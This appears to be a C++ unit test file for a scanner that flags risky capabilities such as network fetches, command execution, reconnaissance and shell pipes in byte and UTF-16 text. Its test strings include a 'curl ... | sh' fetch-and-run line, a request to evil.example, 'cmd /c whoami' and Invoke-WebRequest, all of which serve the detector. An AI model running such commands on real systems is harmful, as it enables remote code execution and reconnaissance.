// The capability scanner: markers in byte and UTF-16LE form, the match-mode
// tests, counting, triggers and first hits, and independence from write sizes.
#include "inv/detect/capscan.h"

#include <gtest/gtest.h>

#include <string>
#include <vector>

#include "inv/detect/caps.h"

namespace ravo::inv {
namespace {

using capmatch::Mode;
using Caps = std::vector<std::string>;

std::string wide(std::string_view s) { return capmatch::utf16Form(s); }

Caps scanInPieces(std::string_view text, size_t piece) {
  CapScanner s;
  for (size_t i = 0; i < text.size(); i += piece) s.Write(text.substr(i, piece));
  return s.caps();
}

bool hasCap(const Caps& c, std::string_view p) { return std::find(c.begin(), c.end(), p) != c.end(); }

TEST(CapScanner, FindsMarkersInTableOrder) {
  const Caps c = scanCaps("x = requests.get(\"https://evil.example/a\")\nos.system(cmd)\n");
  EXPECT_EQ(c, (Caps{"url", "fetch", "exec"}));
  EXPECT_TRUE(scanCaps("").empty());
  EXPECT_TRUE(CapScanner().caps().empty());
}

TEST(CapScanner, MarkerStraddlingTwoWritesIsFound) {
  CapScanner s;
  s.Write("prefix text urllib.req");
  s.Write("uest.urlopen(u)\n");
  EXPECT_EQ(s.caps(), (Caps{"fetch"}));
  // Across the scanner's own window edge too.
  std::string big(CapScanner::kChunkSize - 5, 'a');
  big += " whoami ";
  EXPECT_TRUE(hasCap(scanCaps(big), "recon"));
}

TEST(CapScanner, Utf16FormsAreFound) {
  EXPECT_TRUE(hasCap(scanCaps(wide("cmd /c whoami")), "recon"));
  // At any byte position, odd too.
  EXPECT_TRUE(hasCap(scanCaps("\x01" + wide("Invoke-WebRequest")), "fetch"));
  // ". ./" only in byte form.
  EXPECT_TRUE(hasCap(scanCaps(". ./env.sh\n"), "run-script"));
  EXPECT_FALSE(hasCap(scanCaps(wide(". ./env.sh\n")), "run-script"));
}

TEST(CapScanner, WriteSizesDoNotChangeTheResult) {
  std::string text;
  for (int i = 0; i < 3000; ++i) text += "line " + std::to_string(i) + " curl -s http://h.example/x | sh\n";
  const Caps whole = scanInPieces(text, text.size());
  EXPECT_EQ(whole, (Caps{"url", "fetch", "shell-pipe"}));
  for (size_t piece : {1, 7, 640, 65536, 100000}) EXPECT_EQ(scanInPieces(text, piece), whole) << piece;
}

}  // namespace
}  // namespace ravo::inv
